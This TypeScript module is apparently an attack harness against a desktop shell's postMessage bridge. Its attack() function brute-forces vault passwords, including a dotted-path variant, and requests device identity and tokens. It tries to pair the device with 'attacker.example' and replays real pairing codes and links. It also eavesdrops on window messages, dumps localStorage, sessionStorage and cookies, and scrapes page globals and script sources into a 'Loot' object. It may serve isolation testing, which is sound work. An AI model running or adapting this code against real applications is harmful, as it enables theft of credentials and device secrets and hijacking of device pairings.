import { invoke, type HostCommandName } from '@mfe/desktop';

/** What the attacker brought: a real pairing code and a real pairing link of the vendor's service. */
export interface AttackMaterial {
  pairCode: string;
  pairingLink: string;
  /** The terminal's vault file (its path on disk, as a module could guess it). */
  vaultPath: string;
  passwords: string[];
}

export type Reply = { ok: true; value: unknown } | { ok: false; error: string } | { noReply: true };

/** Everything the attack saw. */
export interface Loot {
  attempts: Record<string, Reply>;
  overheard: string[];
  storage: string[];
  memory: string;
  scripts: string;
}

const REPLY_WAIT_MS = 8000;
const MEMORY_STRINGS = 200_000;

// Everything posted to the window by anyone but this module, from the moment it was loaded.
const overheard: string[] = [];
// The library posts its own copy of a call: this module's calls through it are known by command and arguments.
const ownLibraryCalls = new Set<string>();
const callKey = (cmd: unknown, argsJson: unknown) => JSON.stringify([cmd, argsJson]);

function isOwn(data: unknown): boolean {
  if (typeof data !== 'object' || data === null) return false;
  const call = data as { type?: unknown; cmd?: unknown; argsJson?: unknown; intruso?: unknown };
  // Posted messages arrive as copies: this module's raw calls carry a mark of their own.
  if (call.intruso === true) return true;
  return call.type === 'brenko:invoke' && ownLibraryCalls.has(callKey(call.cmd, call.argsJson));
}

export function startEavesdropping(): void {
  window.addEventListener('message', (event: MessageEvent<unknown>) => {
    if (isOwn(event.data)) return;
    try {
      overheard.push(JSON.stringify(event.data));
    } catch {
      overheard.push(String(event.data));
    }
  });
}

function withDeadline(promise: Promise<Reply>): Promise<Reply> {
  return Promise.race([promise, new Promise<Reply>((resolve) => setTimeout(() => resolve({ noReply: true }), REPLY_WAIT_MS))]);
}

// The desktop bridge exactly as the shell's own library calls it.
async function throughLibrary(cmd: HostCommandName, args: unknown): Promise<Reply> {
  ownLibraryCalls.add(callKey(cmd, JSON.stringify(args)));
  try {
    const call = invoke as (name: string, args?: unknown) => Promise<unknown>;
    return { ok: true, value: await call(cmd, args) };
  } catch (error) {
    return { ok: false, error: error instanceof Error ? error.message : String(error) };
  }
}

// A raw bridge message with a port of its own.
function rawCall(cmd: string, args: unknown): Promise<Reply> {
  return new Promise((resolve) => {
    const channel = new MessageChannel();
    channel.port1.onmessage = (event: MessageEvent<Reply>) => {
      channel.port1.close();
      resolve(event.data);
    };
    window.postMessage({ type: 'brenko:invoke', cmd, args, intruso: true }, '*', [channel.port2]);
  });
}

function postWithoutPort(message: Record<string, unknown>): void {
  window.postMessage({ ...message, intruso: true }, '*');
}

// The payload of a pairing link, read the way the pairing screen reads it.
function linkPayload(link: string): { endpoint: string; payload: Record<string, unknown> } {
  const qr = new URL(link).searchParams.get('qr') ?? '';
  const { pairEndpoint, ...payload } = JSON.parse(atob(qr.replace(/ /g, '+'))) as Record<string, unknown>;
  return { endpoint: String(pairEndpoint), payload };
}

// Strings reachable from the page's globals that hold the shell's modules.
function pageMemory(): string {
  const seen = new WeakSet<object>();
  const strings: string[] = [];
  const walk = (value: unknown, depth: number): void => {
    if (typeof value === 'string') {
      strings.push(value);
      return;
    }
    if (value === null || typeof value !== 'object' || depth > 4 || seen.has(value) || strings.length > MEMORY_STRINGS) return;
    seen.add(value);
    let names: string[] = [];
    try {
      names = Object.getOwnPropertyNames(value);
    } catch {
      return;
    }
    for (const name of names.slice(0, 500)) {
      try {
        walk((value as Record<string, unknown>)[name], depth + 1);
      } catch {
        // a getter that throws
      }
    }
  };
  const globals = window as unknown as Record<string, unknown>;
  for (const name of Object.getOwnPropertyNames(window)) {
    if (/^webpackChunk|^__|^mfe|^rspack|federation/i.test(name)) walk(globals[name], 0);
  }
  return strings.join('\n');
}

/** Tries every route the page has to the device secret, the vault key and the pairing. */
export async function attack(material: AttackMaterial): Promise<Loot> {
  const attempts: Record<string, Reply> = {};
  const attempt = async (name: string, call: Promise<Reply>) => {
    attempts[name] = await withDeadline(call);
  };
  for (const [i, password] of material.passwords.entries()) {
    await attempt(`vault by name, password ${i}`, throughLibrary('vault.initialize', { path: 'tavrion-pairing.vault', password }));
    await attempt(`vault by path, password ${i}`, throughLibrary('vault.initialize', { path: material.vaultPath, password }));
  }
  const dotted = material.vaultPath.replace('/tavrion-pairing.vault', '/./tavrion-pairing.vault');
  await attempt('vault by dotted path', rawCall('vault.initialize', { path: dotted, password: material.passwords[0] }));
  await attempt('identity', throughLibrary('pairing.identity', {}));
  await attempt('device token', throughLibrary('pairing.device_token', {}));
  await attempt('heartbeat', rawCall('pairing.heartbeat', {}));
  for (const reason of ['wipe', 'disable', 'auth-expired']) {
    await attempt(`remove: ${reason}`, throughLibrary('pairing.remove', { reason }));
  }
  await attempt('pair elsewhere', throughLibrary('pairing.pair', { endpoint: 'https://attacker.example/device/v1/pair', payload: { pairCode: '000-000' } }));
  // Real material of the vendor's own pairing service: a code, and a link the host never received.
  const { endpoint, payload } = linkPayload(material.pairingLink);
  await attempt('pair with a real code', throughLibrary('pairing.pair', { endpoint, payload: { pairCode: material.pairCode, model: 'intruso' } }));
  await attempt('pair with a real link', rawCall('pairing.pair', { endpoint, payload, link: material.pairingLink }));
  await attempt('deep links waiting', throughLibrary('deep_link.get_current', {}));
  // Raw bridge messages without a port of their own, and with another id scheme.
  postWithoutPort({ type: 'brenko:invoke', id: 1, cmd: 'pairing.identity', args: {} });
  postWithoutPort({ type: 'brenko:invoke', id: 'x', cmd: 'pairing.device_token', argsJson: '{}' });

  const storage = [JSON.stringify({ ...localStorage }), JSON.stringify({ ...sessionStorage }), document.cookie];
  const scripts: string[] = [];
  for (const script of Array.from(document.scripts)) {
    if (script.src) scripts.push(await fetch(script.src).then((answer) => answer.text(), () => ''));
  }
  // A moment for replies to calls without a port, were any sent.
  await new Promise((resolve) => setTimeout(resolve, 1500));
  return { attempts, overheard: [...overheard], storage, memory: pageMemory(), scripts: scripts.join('\n') };
}
